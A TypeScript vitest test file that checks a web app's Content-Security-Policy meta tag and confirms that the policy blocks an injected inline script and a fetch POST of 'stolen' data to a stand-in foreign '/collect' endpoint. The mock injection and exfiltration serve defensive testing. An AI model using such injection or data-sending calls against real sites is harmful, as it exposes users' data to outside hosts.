import { describe, expect, it } from 'vitest';
import { useEnv } from './support/sharedEnv';
import { appSiteList, SITE_LIST } from './support/siteScreens';
import type { TestPage } from './support/env';

const env = useEnv();

/**
 * Describes the array that the init script hangs on window; it exists only in pages opened through
 * watchedSiteList.
 */
interface Violations {
  __violations: Array<{ directive: string; blocked: string }>;
}

/** The site list opened at "/" with every policy violation of the page recorded. */
async function watchedSiteList(): Promise<TestPage> {
  return appSiteList(env, async (tp) => {
    // An init script runs before the page's own scripts, so violations during startup are recorded
    // too.
    await tp.context.addInitScript(() => {
      const w = window as unknown as Violations;
      w.__violations = [];
      document.addEventListener('securitypolicyviolation', (e) => w.__violations.push({ directive: e.effectiveDirective, blocked: e.blockedURI }));
    });
  });
}

const violations = (tp: TestPage) => tp.page.evaluate(() => (window as unknown as Violations).__violations);

describe("the page's Content-Security-Policy", () => {
  it('the built index.html carries it first in its head: own scripts, the stand-in and its map service', async () => {
    const html = await (await fetch(`${env.server.origin}/`)).text();
    // Only whitespace may stand between the head tag and the policy, because a meta policy does
    // not govern what the parser met before it.
    const head = /<head>\s*<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html);
    expect(head).not.toBeNull();
    const policy = head![1].replace(/&#39;/g, "'");
    expect(policy).toContain("script-src 'self'");
    // Excluding semicolons keeps the match within the connect-src directive.
    expect(policy).toMatch(/connect-src 'self' [^;]*http:\/\/127\.0\.0\.2:\*/);
    expect(policy).not.toMatch(/default-src|frame-src|img-src/);
  });

  it('the app runs under it; an injected script does not run and nothing reaches a foreign origin', async () => {
    const tp = await watchedSiteList();
    await expect.poll(() => tp.page.locator(`${SITE_LIST} .site-row`).count()).toBe(10);
    // Ten drawn rows mean that scripts and list requests have already worked under the policy.
    expect(await violations(tp)).toEqual([]);

    const outcome = await tp.page.evaluate(async (foreign) => {
      const script = document.createElement('script');
      script.textContent = '(window).__injected = true';
      document.head.appendChild(script);
      let sent = true;
      // A fetch can also reject for other reasons, so the recorded connect-src violation below is
      // what ties the failure to the policy.
      try {
        await fetch(foreign, { method: 'POST', body: 'stolen' });
      } catch {
        sent = false;
      }
      return { ran: (window as unknown as { __injected?: boolean }).__injected === true, sent };
    }, `http://127.0.0.3:${env.server.port}/collect`);
    expect(outcome).toEqual({ ran: false, sent: false });
    // Violation events may arrive after the evaluate returns, hence the poll; sorting removes any
    // dependence on their order.
    await expect.poll(async () => (await violations(tp)).map((v) => v.directive).sort()).toEqual(['connect-src', 'script-src-elem']);
  });
});
